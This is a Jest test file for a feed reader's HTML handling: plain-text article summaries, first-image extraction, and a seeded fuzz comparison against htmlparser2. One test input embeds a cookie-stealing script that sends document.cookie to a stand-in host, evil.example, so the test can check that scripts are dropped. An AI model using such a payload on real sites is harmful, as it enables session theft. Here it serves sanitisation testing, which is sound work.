import { Parser } from 'htmlparser2';

import { articleFromItem, photoFromItem, summaryOf } from '../../app/loading/readers/feedRecords';

describe('an article summary', () => {
  it.each([
    ['no description', undefined, ''],
    ['an empty description', '', ''],
    ['the first paragraph only', '<p>First.</p><p>Second.</p>', 'First.'],
    [
      'tags inside the paragraph removed',
      '<p>A <a href="x">link</a> and <em>stress</em></p>',
      'A link and stress',
    ],
    [
      'entities decoded, escaped twice in the feed',
      '<p>Light &amp;amp; love&#8230;</p>',
      'Light &amp; love…',
    ],
    ['entities decoded once', '<p>Light &amp; love&nbsp;&#8230;</p>', 'Light & love …'],
    ['white space folded and trimmed', '<p>\n  Forty\t friends\n\n met  </p>', 'Forty friends met'],
    [
      'a description without "p" is read whole',
      'Plain text, <b>bold</b> [&hellip;]',
      'Plain text, bold […]',
    ],
    ['no cut by a count of characters', '<p>ab</p>', 'ab'],
    [
      'the first "p" even when nested',
      '<div><img src="x.jpg"><p>Inside</p></div><p>Later</p>',
      'Inside',
    ],
    ['an empty first paragraph', '<p></p><p>Later</p>', ''],
    ['a paragraph that is never closed', '<p>Open ended <i>text', 'Open ended text'],
    // Text without markup or references is read as it stands, its white space folded.
    ['plain text', '\r\n  Forty\u00a0 friends\r\n\t met ', 'Forty friends met'],
    ['plain text with quotes and ">"', 'a > b "c" \'d\'', 'a > b "c" \'d\''],
    ['plain text of blanks only', ' \n\t', ''],
    ['plain text with a reference', '  Light\n&amp; love  ', 'Light & love'],
  ])('%s', (_case, description, expected) => {
    expect(summaryOf(description)).toBe(expected);
  });

  it.each([
    [
      'a script',
      '<p>safe<script>location.href="https://evil.example/?c="+document.cookie;</script> description</p>',
      'safe description',
    ],
    [
      'a style',
      '<style>p { color: red }</style><p>Styled <STYLE>b{}</STYLE>text</p>',
      'Styled text',
    ],
    ['a template', '<p>One <template><b>hidden</b> text</template>two</p>', 'One two'],
    ['noscript', '<p>Seen<noscript> Enable JavaScript.</noscript></p>', 'Seen'],
    ['a script that is never closed', '<p>Before<script>var a = "</p>";', 'Before'],
    [
      'a paragraph inside a script',
      '<script>document.write("<p>not this</p>")</script><p>this</p>',
      'this',
    ],
  ])('shows nothing of %s', (_case, description, expected) => {
    // Hidden elements drop out with their content, and a "p" inside a script is not taken as the
    // first paragraph. An unclosed script swallows the rest, so only "Before" remains.
    expect(summaryOf(description)).toBe(expected);
  });

  it.each([
    ['line breaks', 'article byline<br /><br />text of article', 'article byline text of article'],
    ['a break inside the paragraph', '<p>first line<br>second line</p>', 'first line second line'],
    ['the edges of blocks', '<div>one</div><div>two</div><h2>three</h2>four', 'one two three four'],
    ['list items', '<ul><li>a</li><li>b</li></ul>', 'a b'],
    ['table cells', '<table><tr><td>a</td><td>b</td></tr></table>', 'a b'],
    [
      'a block inside the paragraph',
      '<p>Intro<span>, inline</span><div>block</div></p>',
      'Intro, inline',
    ],
    ['but not inline elements', '<p>in<b>line</b> <i>em</i>phasis</p>', 'inline emphasis'],
  ])('parts words at %s', (_case, description, expected) => {
    // Breaks, block edges, list items and table cells put one blank between words, while inline
    // tags put none: "in<b>line</b>" stays "inline". A div inside a paragraph ends it, which is
    // why "block" is missing from that summary.
    expect(summaryOf(description)).toBe(expected);
  });

  it('keeps the title and link, "" when absent', () => {
    expect(articleFromItem({ description: '<p>x</p>' })).toEqual({
      title: '',
      summary: 'x',
      link: '',
    });
  });
});

describe('a photo', () => {
  it.each([
    [
      'the src of the first img',
      '<a href="p"><img src="https://i/1.jpg"></a><img src="https://i/2.jpg">',
      'https://i/1.jpg',
    ],
    [
      'whatever the attribute order and quotes',
      "<img alt='x' width=236 src='https://i/3.jpg'>",
      'https://i/3.jpg',
    ],
    ['in a later paragraph', '<p>Text</p><p><img src="https://i/4.jpg"></p>', 'https://i/4.jpg'],
    [
      'entities in the address decoded',
      '<img src="https://i/5.jpg?a=1&amp;b=2">',
      'https://i/5.jpg?a=1&b=2',
    ],
  ])('%s', (_case, description, imageAddress) => {
    // The address is the decoded attribute value, so "&amp;" in the feed arrives as "&", and the
    // item's own link is passed on unchanged.
    expect(photoFromItem({ description, link: 'https://pin/1/' })).toEqual({
      imageAddress,
      link: 'https://pin/1/',
    });
  });

  it.each([
    ['no description', undefined],
    ['no image', '<p>Our board moved.</p>'],
    ['an image without src', '<img data-src="https://i/6.jpg">'],
    ['the marker text without an element', '&lt;img src="https://i/7.jpg"&gt;'],
  ])('is skipped for an item with %s', (_case, description) => {
    // Without an image address there is no record at all, even though the link is present. Escaped
    // markup is text and not an element, and data-src does not stand in for src.
    expect(photoFromItem({ description, link: 'https://pin/1/' })).toBeUndefined();
  });

  // Plain markup is read without the parser; anything else goes to it. Either way the address
  // must be the one the parser finds (its first "img", the src trimmed, the pass ending 256 deep).
  it('is the src the parser finds, for markup of every kind', () => {
    // The reference answer: the trimmed src of the first "img" reported by the parser, or
    // undefined when there is none, when it is empty, or when the nesting passes 256 first.
    const byParser = (description: string): string | undefined => {
      let source: string | undefined;
      let depth = 0;
      const parser = new Parser({
        onopentag(name, attributes) {
          depth += 1;
          // An "img" itself adds a level, so one inside 256 open elements is already too deep and
          // leaves source undefined. Pausing in both cases stops further reports, so a later image
          // cannot replace the answer.
          if (depth > 256 || name === 'img') {
            if (depth <= 256) source = attributes.src?.trim();
            parser.pause();
          }
        },
        // The parser also reports a close for void elements such as "img" and for ends it implies,
        // which keeps the depth equal to the number of open elements.
        onclosetag() {
          depth -= 1;
        },
      });
      parser.end(description);
      return source === '' ? undefined : source;
    };
    // Fragments that go wrong mostly in combination: raw text elements that swallow what follows,
    // stray quotes and brackets, unusual spacing and duplicate attributes. The last two reach the
    // depth limit, 260 divs at once or four runs of 70 spans.
    const pieces = [
      '<p>',
      '</p>',
      '<a href="x">',
      '<A HREF="y">',
      '</a>',
      '<img src="s1">',
      '<IMG SRC=" s2 ">',
      '<img src="">',
      '<img alt="a" src="s3" src="s4">',
      '<img>',
      '<image src="i">',
      '<svg>',
      '</svg>',
      '<script>',
      '</script>',
      '<title>',
      '<!-- c -->',
      'text',
      ' & ',
      '<',
      '"',
      "<b class='q'>",
      '<img src=u>',
      '<img src="a&amp;b">',
      '<div\n class="z">',
      '</br>',
      '<img/src="w">',
      '<img src ="v">',
      '<p title="<img src=&quot;no&quot;>">',
      '<textarea>',
      '<img\tsrc="t">',
      '<img SrC="m">',
      '<img data-src="d" src="e">',
      '<img __proto__="x" src="p">',
      '<span>'.repeat(70),
      '<div>'.repeat(260),
    ];
    let seed = 5;
    const next = (below: number): number => {
      // Math.imul keeps the product within 32 bits and ">>> 0" makes the sum unsigned; the lowest
      // eight bits are dropped because they vary least in such a generator. From seed 5 the first
      // step gives 1222621274, shifted to 4775864, and modulo 8 that is 0.
      seed = (Math.imul(seed, 1103515245) + 12345) >>> 0;
      return (seed >>> 8) % below;
    };
    for (let round = 0; round < 20_000; round++) {
      // One to eight fragments, repeats allowed. The count is drawn before the fragments, so
      // changing the order of these calls changes every later description.
      const description = Array.from(
        { length: 1 + next(8) },
        () => pieces[next(pieces.length)],
      ).join('');
      const address = byParser(description);
      expect(photoFromItem({ description, link: 'l' })).toEqual(
        address === undefined ? undefined : { imageAddress: address, link: 'l' },
      );
    }
  });
});
